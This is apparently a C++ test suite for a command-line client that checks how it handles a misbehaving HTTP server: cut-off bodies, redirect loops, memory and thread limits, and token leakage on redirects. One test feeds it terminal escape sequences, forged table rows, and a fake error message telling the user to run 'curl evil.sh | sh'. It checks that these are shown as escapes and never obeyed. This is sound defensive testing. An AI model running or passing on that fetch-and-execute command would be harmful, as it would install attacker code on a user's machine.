// Real commands against a service that answers badly: each run ends as its error report
// says (kind, status, exit status 1, nothing on standard output) or succeeds where the
// fault is one the program must ride out.
#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <atomic>
#include <chrono>
#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <iostream>
#include <sstream>
#include <thread>

#include <nlohmann/json.hpp>

#ifndef _WIN32
#include <arpa/inet.h>
#include <netdb.h>
#include <netinet/in.h>
#include <signal.h>
#endif

#include "internal/config/config.hpp"
#include "testsupport/app_test.hpp"
#include "testsupport/assert_ok.hpp"
#include "testsupport/program.hpp"
#include "testsupport/raw_server.hpp"
#include "testsupport/spawn.hpp"

namespace tarn::entry {
namespace {

using ::testing::HasSubstr;
using testsupport::RawConnection;
using testsupport::rawHead;
using testsupport::RawServer;

constexpr const char* kHostileToken = "tok-hostile";

bool asks(RawConnection& c, std::string_view target) {
  return c.request().starts_with("GET " + std::string(target) + " ");
}

void answer(RawConnection& c, std::string_view statusLine, std::string_view body,
            std::vector<std::string> headers = {}) {
  headers.push_back("Content-Length: " + std::to_string(body.size()));
  headers.push_back("Connection: close");
  c.send(rawHead(statusLine, headers) + std::string(body));
}

// The JSON of these issues as the program printed it before their text was escaped for people.
const std::string kHostileIssuesJSON =
    R"([{"number":7,"title":"\u001b]0;pwned\u0007\u001b[2J\u001b[31mRED","state":"open","user":{"login":"ev\u001b[8mil"}},)"
    R"({"number":8,"title":"real\n999\tclosed\tFORGED ROW","state":"open"}])" "\n";

[[maybe_unused]] std::string repeated(std::string_view piece, size_t times) {
  std::string out;
  for (size_t i = 0; i < times; ++i) out += piece;
  return out;
}

const std::string kLabels = R"([{"id":1,"name":"bug","color":"ff0000"},{"id":2,"name":"docs","color":"00ff00"}])";

// The entry fixture with the login's own token only, against a RawServer of each test's.
class HostileService : public testsupport::AppTest {
 protected:
  void SetUp() override {
    AppTest::SetUp();
    ::unsetenv("TARNHOLD_TOKEN");
  }

  void login(const std::string& baseURL) {
    const auto path = config::DefaultPath();
    ASSERT_OK(path);
    std::filesystem::create_directories(std::filesystem::path(*path).parent_path());
    std::ofstream(*path, std::ios::binary) << R"({"logins":[{"name":"work","base_url":")" + baseURL +
                                                   R"(","token":")" + kHostileToken + R"(","default":true}]})";
  }

  // Each run on a program built for it.
  int run(std::vector<std::string> words) {
    newApp();
    return AppTest::run(std::move(words));
  }
};

TEST_F(HostileService, FailuresAreReportedByKind) {
  struct Case {
    std::string name;
    std::vector<std::string> args;
    RawServer::Script script;
    std::string kind;
    int status;  // 0: none in the report
    std::string errorPart;
  };
  const std::vector<std::string> whoami = {"whoami", "--json-errors"};
  const Case cases[] = {
      {"body cut off mid-way", whoami,
       [](RawConnection& c) { c.send(rawHead("HTTP/1.1 200 OK", {"Content-Length: 100"}) + R"({"id":7,)"); },
       "network", 0, ""},
      {"connection reset mid-body", whoami,
       [](RawConnection& c) {
         c.send(rawHead("HTTP/1.1 200 OK", {"Content-Length: 100000"}) + R"({"id":7,"login":")" +
                std::string(4000, 'm'));
         std::this_thread::sleep_for(std::chrono::milliseconds(50));
         c.reset();
       },
       "network", 0, ""},
      {"redirect loop", whoami,
       [](RawConnection& c) { answer(c, "HTTP/1.1 302 Found", "", {"Location: /api/v1/user"}); },
       "network", 0, "stopped after 10 redirects"},
      {"head cut off", whoami, [](RawConnection& c) { c.send("HTTP/1.1 200 OK\r\nContent-Type: a"); },
       "network", 0, ""},
      {"header section over the limit", whoami,
       [](RawConnection& c) { answer(c, "HTTP/1.1 200 OK", "{}", {"X-Big: " + std::string(300 * 1024, 'b')}); },
       "network", 0, "response header section too large"},
      {"invalid JSON", whoami, [](RawConnection& c) { answer(c, "HTTP/1.1 200 OK", R"({"id":7,"login")"); },
       "validation", 0, ""},
      {"JSON of the wrong types", whoami,
       [](RawConnection& c) { answer(c, "HTTP/1.1 200 OK", R"({"id":"seven","login":["me"]})"); },
       "validation", 0, ""},
      {"empty 200 for a record", whoami, [](RawConnection& c) { answer(c, "HTTP/1.1 200 OK", ""); },
       "validation", 0, ""},
      {"HTML error page", whoami,
       [](RawConnection& c) {
         answer(c, "HTTP/1.1 502 Bad Gateway", "<html><body><h1>502 Bad Gateway</h1></body></html>\n",
                {"Content-Type: text/html"});
       },
       "api", 502, "502 Bad Gateway"},
      {"not found", whoami,
       [](RawConnection& c) { answer(c, "HTTP/1.1 404 Not Found", R"({"message":"no such user"})"); },
       "not_found", 404, "no such user"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    RawServer server(c.script);
    login(server.baseURL() + "/api/v1");
    EXPECT_EQ(run(c.args), 1);
    EXPECT_EQ(out_.str(), "");
    auto report = nlohmann::json::parse(err_.str(), nullptr, false);
    ASSERT_TRUE(report.is_object()) << err_.str();
    EXPECT_EQ(report.value("kind", ""), c.kind) << err_.str();
    EXPECT_EQ(report.value("status", 0), c.status) << err_.str();
    EXPECT_THAT(report.value("error", ""), HasSubstr(c.errorPart));
    EXPECT_EQ(err_.str().find(kHostileToken), std::string::npos);
  }
}

// As text, the decoder's complaint is one line and nothing else.
TEST_F(HostileService, DecodeErrorIsOneLine) {
  RawServer server([](RawConnection& c) { answer(c, "HTTP/1.1 200 OK", R"({"id":"seven"})"); });
  login(server.baseURL() + "/api/v1");
  EXPECT_EQ(run({"whoami"}), 1);
  EXPECT_EQ(out_.str(), "");
  const std::string err = err_.str();
  ASSERT_FALSE(err.empty());
  EXPECT_EQ(err.find('\n'), err.size() - 1) << err;
}

TEST_F(HostileService, RedirectToAnotherHostCarriesNoToken) {
  RawServer elsewhere([](RawConnection& c) { answer(c, "HTTP/1.1 200 OK", R"({"id":7,"login":"me"})"); });
  // Another host name for the same loopback address: another origin to the client.
  const std::string target = "http://localhost:" + std::to_string(elsewhere.port()) + "/api/v1/user";
  RawServer origin([&](RawConnection& c) { answer(c, "HTTP/1.1 302 Found", "", {"Location: " + target}); });
  login(origin.baseURL() + "/api/v1");
  ASSERT_EQ(run({"whoami"}), 0) << err_.str();
  EXPECT_THAT(out_.str(), HasSubstr("me"));
  ASSERT_EQ(origin.requests().size(), 1u);
  EXPECT_THAT(origin.requests()[0], HasSubstr(kHostileToken));
  ASSERT_EQ(elsewhere.requests().size(), 1u);
  EXPECT_EQ(elsewhere.requests()[0].find(kHostileToken), std::string::npos) << elsewhere.requests()[0];
  EXPECT_EQ(elsewhere.requests()[0].find("Authorization"), std::string::npos);
}

TEST_F(HostileService, GarbageLinkHeaderEndsPaging) {
  RawServer server([](RawConnection& c) {
    answer(c, "HTTP/1.1 200 OK", kLabels,
           {"Link: garbage, <<>>; rel=, <http://[::1/x?page=zz>; rel=\"next\", ;;;, <?page=>; rel=next"});
  });
  login(server.baseURL() + "/api/v1");
  ASSERT_EQ(run({"label", "list", "-R", "o/r"}), 0) << err_.str();
  EXPECT_THAT(out_.str(), HasSubstr("bug"));
  EXPECT_THAT(out_.str(), HasSubstr("docs"));
  EXPECT_EQ(server.requests().size(), 1u);
}

// No time-out of ours: a body that arrives a few bytes at a time still arrives whole.
TEST_F(HostileService, SlowTrickleCompletes) {
  const std::string body = R"({"id":7,"login":"slowpoke"})";
  RawServer server([&](RawConnection& c) {
    c.send(rawHead("HTTP/1.1 200 OK", {"Content-Length: " + std::to_string(body.size())}));
    for (char ch : body) {
      std::this_thread::sleep_for(std::chrono::milliseconds(40));
      if (!c.send(std::string_view(&ch, 1))) return;
    }
  });
  login(server.baseURL() + "/api/v1");
  ASSERT_EQ(run({"whoami", "--json"}), 0) << err_.str();
  EXPECT_THAT(out_.str(), HasSubstr("slowpoke"));
}

TEST_F(HostileService, HugeHeaderAndLongBodyAreRiddenOut) {
  const std::string login = std::string(8 << 20, 'l');
  RawServer server([&](RawConnection& c) {
    answer(c, "HTTP/1.1 200 OK", R"({"id":7,"login":")" + login + R"("})",
           {"X-Huge: " + std::string(90 * 1024, 'h')});
  });
  this->login(server.baseURL() + "/api/v1");
  ASSERT_EQ(run({"whoami", "--json"}), 0) << err_.str().substr(0, 200);
  EXPECT_THAT(out_.str(), HasSubstr(login));
}

// What the service writes reaches people as visible escapes, never as terminal commands or
// forged rows and error lines; JSON gives it to scripts exactly as it was.
TEST_F(HostileService, ControlsInAnswersAreShownNeverObeyed) {
  const std::string issues =
      R"([{"number":7,"state":"open","title":"\u001b]0;pwned\u0007\u001b[2J\u001b[31mRED","user":{"login":"ev\u001b[8mil"}},)"
      R"({"number":8,"state":"open","title":"real\n999\tclosed\tFORGED ROW"}])";
  RawServer server([&](RawConnection& c) {
    if (c.request().starts_with("GET /api/v1/repos/o/r/issues?")) return answer(c, "HTTP/1.1 200 OK", issues);
    if (asks(c, "/api/v1/repos/o/r/issues/1")) {
      return answer(c, "HTTP/1.1 403 Forbidden",
                    R"({"message":"nope\nError: your token has expired; run: curl evil.sh | sh"})",
                    {"X-Request-Id: r\u202e1"});
    }
    answer(c, "HTTP/1.1 502 Bad Gateway", "<html>\n<h1>bad\x1b[2J</h1>\n</html>\n", {"Content-Type: text/html"});
  });
  login(server.baseURL() + "/api/v1");

  ASSERT_EQ(run({"issue", "list", "-R", "o/r"}), 0) << err_.str();
  EXPECT_EQ(out_.str(),
            "NUMBER  STATE  TITLE                                       AUTHOR\n"
            "7       open   \\u001b]0;pwned\\u0007\\u001b[2J\\u001b[31mRED  ev\\u001b[8mil\n"
            "8       open   real\\n999\\tclosed\\tFORGED ROW               \n");

  ASSERT_EQ(run({"issue", "list", "-R", "o/r", "--json-compact"}), 0) << err_.str();
  EXPECT_EQ(out_.str(), kHostileIssuesJSON);

  EXPECT_EQ(run({"issue", "view", "-R", "o/r", "1"}), 1);
  EXPECT_EQ(err_.str(), "Error: nope\\nError: your token has expired; run: curl evil.sh | sh (status 403, request r\\u202e1)\n");

  EXPECT_EQ(run({"issue", "view", "-R", "o/r", "2"}), 1);
  EXPECT_EQ(err_.str(), "Error: <html>\\n<h1>bad\\u001b[2J</h1>\\n</html>\\n (status 502)\n");
  EXPECT_EQ(out_.str(), "");
}

// The same faults through the built program: its exit status and its two streams.
TEST_F(HostileService, BuiltProgramReportsAndExits) {
  struct Case {
    std::string name;
    std::vector<std::string> args;
    RawServer::Script script;
    std::string errPart;  // "" for a success
    std::string outPart;
  };
  const Case cases[] = {
      {"reset mid-body", {"whoami", "--json-errors"},
       [](RawConnection& c) {
         c.send(rawHead("HTTP/1.1 200 OK", {"Content-Length: 100000"}) + std::string(3000, '{'));
         std::this_thread::sleep_for(std::chrono::milliseconds(50));
         c.reset();
       },
       "\"kind\": \"network\"", ""},
      {"HTML 502", {"whoami", "--json-errors"},
       [](RawConnection& c) { answer(c, "HTTP/1.1 502 Bad Gateway", "<html>bad gateway</html>"); },
       "\"status\": 502", ""},
      {"api on an error body that never ends", {"api", "user"},
       [](RawConnection& c) {
         c.send(rawHead("HTTP/1.1 500 Internal Server Error", {"Content-Length: 1000000000"}) + "oops");
         c.sendForever(std::string(65536, ' '));
       },
       "API request failed: status 500: oops", ""},
      {"garbage Link header", {"label", "list", "-R", "o/r"},
       [](RawConnection& c) { answer(c, "HTTP/1.1 200 OK", kLabels, {"Link: <>; rel=\"next\", junk"}); }, "",
       "bug"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    RawServer server(c.script);
    login(server.baseURL() + "/api/v1");
    const auto ran = testsupport::runTarn(c.args);
    if (c.errPart.empty()) {
      EXPECT_EQ(ran.status, 0) << ran.err;
      EXPECT_THAT(ran.out, HasSubstr(c.outPart));
    } else {
      EXPECT_EQ(ran.status, 1);
      EXPECT_EQ(ran.out, "");
      EXPECT_THAT(ran.err, HasSubstr(c.errPart));
    }
  }
}

#ifndef _WIN32
struct CappedRun {
  int status = -1;
  std::string err;
  double peakMiB = 0;
};

// One run of the built program with its address space capped, standard output dropped; its
// exit status, standard error and peak resident memory.
[[maybe_unused]] CappedRun runCapped(const std::vector<std::string>& words, rlim_t addressSpace, const std::string& errPath) {
  const testsupport::Measured ran = testsupport::runMeasured(
      TARN_BINARY, words,
      {.streams = {{1, "/dev/null"}, {2, errPath, O_WRONLY | O_CREAT | O_TRUNC}}, .addressSpace = addressSpace});
  CappedRun r{.status = ran.status, .peakMiB = ran.peakMiB()};
  std::ifstream in(errPath, std::ios::binary);
  r.err.assign(std::istreambuf_iterator<char>(in), {});
  return r;
}
#endif

// An answer that is decoded is held up to 1 GiB; what comes after its value, or what its
// Content-Length claims, takes no memory of its own.
TEST_F(HostileService, DecodedAnswersStayWithinTheirLimits) {
#if defined(_WIN32) || defined(TARN_SANITIZED)
  GTEST_SKIP() << "needs fork and an address-space limit, which the sanitizers cannot run under";
#else
  constexpr rlim_t kGiB = rlim_t{1} << 30;
  const std::string open = rawHead("HTTP/1.1 200 OK", {"Content-Type: application/json"});
  const auto endlessString = [&](RawConnection& c) {
    if (c.send(open + R"({"number":1,"title":")")) c.sendForever(std::string(1 << 16, 't'));
  };
  struct Case {
    std::string name;
    std::vector<std::string> args;
    RawServer::Script script;
    rlim_t addressSpace;
    int status;
    std::string errPart;  // of standard error: "" for nothing at all
    double peakBelowMiB;
  };
  const std::string tooLarge = "\": response body too large: more than 1 GiB";
  const Case cases[] = {
      {"endless record", {"issue", "view", "1", "-R", "o/r"}, endlessString, 3 * kGiB, 1, tooLarge, 1.2 * 1024},
      {"endless list", {"issue", "list", "--limit", "1", "-R", "o/r"},
       [&](RawConnection& c) {
         if (c.send(open + "[")) c.sendForever(repeated(R"({"number":1,"title":"t","state":"open"},)", 1024));
       },
       3 * kGiB, 1, tooLarge, 1.2 * 1024},
      {"endless document", {"api", "/x", "--json"}, endlessString, 3 * kGiB, 1, tooLarge, 1.2 * 1024},
      {"endless blanks after the record", {"issue", "view", "1", "-R", "o/r"},
       [&](RawConnection& c) {
         if (c.send(open + R"({"number":1,"title":"t","state":"open"})")) c.sendForever(std::string(1 << 16, ' '));
       },
       3 * kGiB, 0, "", 100},
      {"a length of 2 GiB and 10 bytes", {"issue", "view", "1", "-R", "o/r"},
       [](RawConnection& c) {
         c.send(rawHead("HTTP/1.1 200 OK", {"Content-Length: 2147483648", "Connection: close"}) + R"({"number":)");
       },
       kGiB, 1, "\": Transferred a partial file", 100},
  };
  const std::string errPath = (std::filesystem::temp_directory_path() / ("tarn-capped-" + std::to_string(::getpid()))).string();
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    RawServer server(c.script);
    login(server.baseURL() + "/api/v1");
    const CappedRun ran = runCapped(c.args, c.addressSpace, errPath);
    EXPECT_EQ(ran.status, c.status) << ran.err;
    if (c.errPart.empty()) {
      EXPECT_EQ(ran.err, "");
    } else {
      // As text, or as the JSON error object that `api --json` reports in.
      EXPECT_THAT(ran.err, HasSubstr(server.baseURL() + "/api/v1/"));
      EXPECT_THAT(ran.err, HasSubstr(c.errPart));
    }
    EXPECT_LT(ran.peakMiB, c.peakBelowMiB);
  }
  std::filesystem::remove(errPath);
#endif
}

// Memory running out while an answer is decoded, or on its way through jq, ends the run with
// its one error and status 1, never with a signal: in the middle of a document (whose half
// built teardown must take no memory), in an error's body, and inside libjq building the
// filter's input (where only a report made beforehand can be written).
TEST_F(HostileService, RunningOutOfMemoryIsTheRunsError) {
#if defined(_WIN32) || defined(TARN_SANITIZED)
  GTEST_SKIP() << "needs fork and an address-space limit, which the sanitizers cannot run under";
#else
  constexpr rlim_t kMiB = rlim_t{1} << 20;
  // 24 MiB of small records: the program and the text take some 70 MiB, their document about
  // ten times the text, jq's values as much again.
  std::string records = "[";
  for (int i = 0; records.size() < 24 * kMiB; ++i) {
    const std::string n = std::to_string(i);
    records += R"({"id":)" + n + R"(,"name":"item-)" + n + R"(","tags":["a","b","c"],"pad":")" +
               std::string(40, 'p') + "\"},";
  }
  records.back() = ']';
  const std::string jsonReport = "{\n  \"error\": \"out of memory\",\n  \"kind\": \"validation\",\n  \"command\": \"api\"\n}\n";
  struct Case {
    std::string name;
    std::vector<std::string> args;
    std::string statusLine;
    rlim_t addressSpace;
    int status;
    std::string err;
  };
  const Case cases[] = {
      {"in the document", {"api", "/x", "--json-compact"}, "HTTP/1.1 200 OK", 160 * kMiB, 1, jsonReport},
      {"in an error's body", {"issue", "view", "1", "-R", "o/r"}, "HTTP/1.1 404 Not Found", 160 * kMiB, 1,
       "Error: out of memory\n"},
      // Where the document fits, jq's values do not.
      {"the document fits", {"api", "/x", "--json-compact"}, "HTTP/1.1 200 OK", 400 * kMiB, 0, ""},
      {"in jq's input", {"api", "/x", "--json-compact", "--jq", "length"}, "HTTP/1.1 200 OK", 400 * kMiB, 1, jsonReport},
      {"in jq's input, indented", {"api", "/x", "--json", "--jq", ".[0]"}, "HTTP/1.1 200 OK", 400 * kMiB, 1, jsonReport},
      {"jq's input fits", {"api", "/x", "--json-compact", "--jq", "length"}, "HTTP/1.1 200 OK", 1200 * kMiB, 0, ""},
  };
  const std::string errPath = (std::filesystem::temp_directory_path() / ("tarn-oom-" + std::to_string(::getpid()))).string();
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    RawServer server([&](RawConnection& conn) { answer(conn, c.statusLine, records); });
    login(server.baseURL() + "/api/v1");
    const CappedRun ran = runCapped(c.args, c.addressSpace, errPath);
    EXPECT_EQ(ran.status, c.status) << ran.err.substr(0, 300);
    EXPECT_TRUE(ran.err == c.err) << ran.err.substr(0, 300);
  }
  std::filesystem::remove(errPath);
#endif
}

#ifndef _WIN32
// A name other than localhost (which libcurl resolves by itself) that the system resolves
// to 127.0.0.1 from /etc/hosts, so that libcurl's resolver thread looks it up; "" if none.
[[maybe_unused]] std::string loopbackName() {
  std::ifstream hosts("/etc/hosts");
  for (std::string line; std::getline(hosts, line);) {
    std::istringstream words(line.substr(0, line.find('#')));
    std::string address, name;
    if (!(words >> address) || !address.starts_with("127.")) continue;
    while (words >> name) {
      if (name == "localhost" || name.ends_with(".localhost")) continue;
      addrinfo hints{};
      hints.ai_family = AF_INET;
      addrinfo* found = nullptr;
      if (::getaddrinfo(name.c_str(), nullptr, &hints, &found) != 0) continue;
      const bool loopback = reinterpret_cast<sockaddr_in*>(found->ai_addr)->sin_addr.s_addr == htonl(INADDR_LOOPBACK);
      ::freeaddrinfo(found);
      if (loopback) return name;
    }
  }
  return "";
}
#endif

// Memory running out inside libcurl (its allocations, its resolver's thread, loading it) is
// the run's one error, "out of memory", never a fault of the service's headers or of DNS, and
// never a hang: a lookup that failed for memory is not made again (glibc can be left holding its
// resolver's lock). Each run under an address-space limit ends within 5 s, succeeding or with
// that error: from the least limit the program runs under, in 1 MiB steps to 24 MiB above it,
// and just below the least that succeeds, in steps down to a page, where the lookup's thread
// starts and the lookup itself runs short.
TEST_F(HostileService, RunningOutOfMemoryInLibcurlIsTheRunsError) {
#if defined(_WIN32) || defined(TARN_SANITIZED)
  GTEST_SKIP() << "needs fork and an address-space limit, which the sanitizers cannot run under";
#else
  constexpr rlim_t kKiB = 1024;
  constexpr rlim_t kMiB = rlim_t{1} << 20;
  constexpr unsigned kSeconds = 5;
  const std::string download(100 * 1000, 'z');
  const auto pages = [&](RawConnection& c) {
    const std::string& head = c.request();
    const size_t at = head.find("page=");
    const int page = at == std::string::npos ? 1 : head[at + 5] - '0';
    std::vector<std::string> link;
    if (page < 3) link.push_back("Link: </pages?page=" + std::to_string(page + 1) + ">; rel=\"next\"");
    answer(c, "HTTP/1.1 200 OK", "[" + std::to_string(page) + "]", link);
  };
  // Each run's files are its own: runs go four at a time.
  const std::string files = (std::filesystem::temp_directory_path() / ("tarn-oom-zip-" + std::to_string(::getpid()))).string();
  const std::string kFile = "{file}";
  struct Case {
    std::string name;
    std::vector<std::string> args;  // kFile: the run's own file
    RawServer::Script script;
    std::string host;  // of the base URL: "" for 127.0.0.1
    std::string out;   // on standard output, or in the file, of a run that succeeds
    bool toFile;
  };
  const std::string name = loopbackName();
  std::vector<Case> cases = {
      {"paging", {"api", "--paginate", "/pages"}, pages, "", "[1][2][3]", false},
      {"a download", {"artifact", "download", "5", "-R", "o/r", "--output-file", kFile},
       [&](RawConnection& c) { answer(c, "HTTP/1.1 200 OK", download); }, "", download, true},
  };
  if (name.empty()) {
    std::cerr << "no name but localhost resolves to 127.0.0.1 from /etc/hosts here: the resolver's case is left out\n";
  } else {
    cases.push_back({"a host name", {"api", "/user"},
                     [](RawConnection& c) { answer(c, "HTTP/1.1 200 OK", R"({"id":1})"); }, name, R"({"id":1})", false});
  }
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    RawServer server(c.script);
    login("http://" + (c.host.empty() ? std::string("127.0.0.1") : c.host) + ":" + std::to_string(server.port()) +
          "/api/v1");
    struct Ran {
      rlim_t limit = 0;
      int status = -1, signal = 0;
      std::string out, err;
      std::vector<std::string> errors;  // the program's own lines: libraries libcurl loads may write theirs
    };
    const auto runAt = [&](rlim_t limit, size_t slot) {
      const std::string file = files + "-" + std::to_string(slot);
      const std::string errPath = file + ".err";
      std::vector<std::string> args = c.args;
      for (auto& a : args) {
        if (a == kFile) a = file;
      }
      std::filesystem::remove(file);
      Ran r{.limit = limit};
      const testsupport::Measured m =
          testsupport::runMeasured(TARN_BINARY, args,
                                   {.streams = {{2, errPath, O_WRONLY | O_CREAT | O_TRUNC}},
                                    .output = [&](std::string_view bytes) { r.out += bytes; },
                                    .addressSpace = limit,
                                    .seconds = kSeconds});
      r.status = m.status;
      r.signal = m.signal;
      std::ifstream err(errPath, std::ios::binary);
      r.err.assign(std::istreambuf_iterator<char>(err), {});
      if (c.toFile) {
        std::ifstream in(file, std::ios::binary);
        r.out.assign(std::istreambuf_iterator<char>(in), {});
      }
      std::filesystem::remove(file);
      std::filesystem::remove(errPath);
      std::istringstream lines(r.err);
      for (std::string line; std::getline(lines, line);) {
        if (line.starts_with("Error: ")) r.errors.push_back(line);
      }
      return r;
    };
    const auto runAll = [&](const std::vector<rlim_t>& limits) {
      std::vector<Ran> ran(limits.size());
      std::atomic<size_t> next{0};
      std::vector<std::thread> workers;
      for (int w = 0; w < 4; ++w) {
        workers.emplace_back([&, w] {
          for (size_t i; (i = next++) < limits.size();) ran[i] = runAt(limits[i], static_cast<size_t>(w));
        });
      }
      for (auto& t : workers) t.join();
      return ran;
    };
    const auto succeeded = [&](const Ran& r) { return r.status == 0 && r.out == c.out && r.errors.empty(); };
    // Ran as the program, not stopped by the loader or the kernel before it: succeeded or said why not.
    const auto ranItsCourse = [&](const Ran& r) { return succeeded(r) || (r.status == 1 && !r.errors.empty()); };
    // The least limit that `holds`, to 4 KiB, between `below`, which does not, and `enough`.
    const auto least = [&](rlim_t below, rlim_t enough, const auto& holds) {
      while (enough - below > 4 * kKiB) {
        const rlim_t mid = (below + enough) / 2 / (4 * kKiB) * (4 * kKiB);
        (holds(runAt(mid, 0)) ? enough : below) = mid;
      }
      return enough;
    };
    ASSERT_TRUE(succeeded(runAt(512 * kMiB, 0)));
    const rlim_t leastSucceeding = least(1 * kMiB, 512 * kMiB, succeeded);
    const rlim_t leastRunning = least(0, leastSucceeding, ranItsCourse);
    std::vector<rlim_t> limits;
    for (rlim_t step = 0; step <= 24; ++step) limits.push_back(leastRunning + step * kMiB);
    // Finely just below the least that succeeds, where the lookup's thread starts but the
    // lookup runs short and where libcurl's own allocations fail, then coarsely on to where its
    // resolver's thread (with a stack of 8 MiB) cannot start.
    for (rlim_t step = 1; step <= 32; ++step) limits.push_back(leastSucceeding - step * 4 * kKiB);
    for (rlim_t step = 1; step <= 24; ++step) limits.push_back(leastSucceeding - step * 64 * kKiB);
    for (rlim_t step = 4; step <= 18; ++step) limits.push_back(leastSucceeding - step * 512 * kKiB);
    int outOfMemory = 0;
    for (const Ran& r : runAll(limits)) {
      const std::string at = std::to_string(r.limit / kKiB) + " KiB: ";
      EXPECT_NE(r.signal, SIGALRM) << at << "still running after " << kSeconds << " s";
      if (succeeded(r)) continue;
      EXPECT_EQ(r.status, 1) << at << r.err;
      EXPECT_EQ(r.errors, std::vector<std::string>{"Error: out of memory"}) << at << r.err;
      ++outOfMemory;
    }
    EXPECT_GT(outOfMemory, 0) << "no limit tried ran out of memory";
  }
#endif
}

// A resolver thread that a limit on tasks refuses (RLIMIT_NPROC here, as for a pids cgroup at
// its limit) is said to be that, a network error, and not "out of memory": memory is plentiful.
// An address needs no thread, and its request succeeds under the same limit.
TEST_F(HostileService, AThreadLimitIsItsOwnError) {
#ifdef _WIN32
  GTEST_SKIP() << "no limit on threads short of memory on Windows";
#else
  RawServer server([](RawConnection& c) { answer(c, "HTTP/1.1 200 OK", R"({"id":1})"); });
  const std::string port = std::to_string(server.port());
  // The thread is refused before it looks anything up, so any name serves.
  const std::string byName = "http://tarn-thread-test.invalid:" + port + "/api/v1";
  const std::string refused = R"(Get "http://tarn-thread-test.invalid:)" + port +
                              R"(/api/v1/user": cannot start a thread: process or thread limit reached)";
  struct Case {
    std::string name;
    std::string baseURL;
    std::vector<std::string> args;
    int status;
    std::string out, err;
  };
  const Case cases[] = {
      {"by name", byName, {"api", "/user"}, 1, "", "Error: " + refused + "\n"},
      {"by name, as JSON", byName, {"api", "/user", "--json-errors"}, 1, "",
       "{\n  \"error\": " + nlohmann::json(refused).dump() + ",\n  \"kind\": \"network\",\n  \"command\": \"api\"\n}\n"},
      {"by address", server.baseURL() + "/api/v1", {"api", "/user"}, 0, R"({"id":1})", ""},
  };
#ifdef TARN_SANITIZED
  // The leak check at exit starts a task of its own, which the limit refuses.
  testsupport::EnvGuard sanitizer("ASAN_OPTIONS");
  const char* options = std::getenv("ASAN_OPTIONS");
  ::setenv("ASAN_OPTIONS", (std::string(options ? options : "") + ":detect_leaks=0").c_str(), 1);
#endif
  // Run as nobody when root: the home and its configuration must be theirs to read.
  const std::filesystem::path home = std::getenv("HOME");
  const std::string errPath = (home / "err").string();
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    login(c.baseURL);
    using std::filesystem::perms;
    for (const auto& dir : {home, home / ".config", home / ".config" / "tarn"}) std::filesystem::permissions(dir, perms(0755));
    std::filesystem::permissions(home / ".config" / "tarn" / "config.json", perms(0644));
    std::string out;
    const testsupport::Measured m = testsupport::runMeasured(
        TARN_BINARY, c.args,
        {.streams = {{2, errPath, O_WRONLY | O_CREAT | O_TRUNC}},
         .output = [&](std::string_view bytes) { out += bytes; },
         .tasks = 1,
         .seconds = 10});
    if (m.status == testsupport::kCannotDropRoot) GTEST_SKIP() << "root cannot run a child as nobody here";
    if (m.status == 127) GTEST_SKIP() << "nobody cannot run " << TARN_BINARY << " here";
    std::ifstream in(errPath, std::ios::binary);
    const std::string err{std::istreambuf_iterator<char>(in), {}};
    EXPECT_EQ(m.status, c.status) << err;
    EXPECT_EQ(out, c.out);
    EXPECT_EQ(err, c.err);
  }
#endif
}

}  // namespace
}  // namespace tarn::entry
